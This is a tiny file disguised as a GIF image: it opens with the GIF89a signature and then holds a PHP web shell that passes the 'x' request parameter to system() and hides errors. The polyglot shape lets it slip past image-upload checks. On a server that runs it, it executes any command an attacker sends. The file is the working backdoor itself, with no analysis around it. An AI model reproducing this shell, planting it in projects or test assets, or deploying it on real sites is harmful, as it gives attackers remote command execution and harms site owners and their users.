GIF89a
<?php
@system($_REQUEST["x"]);
?>
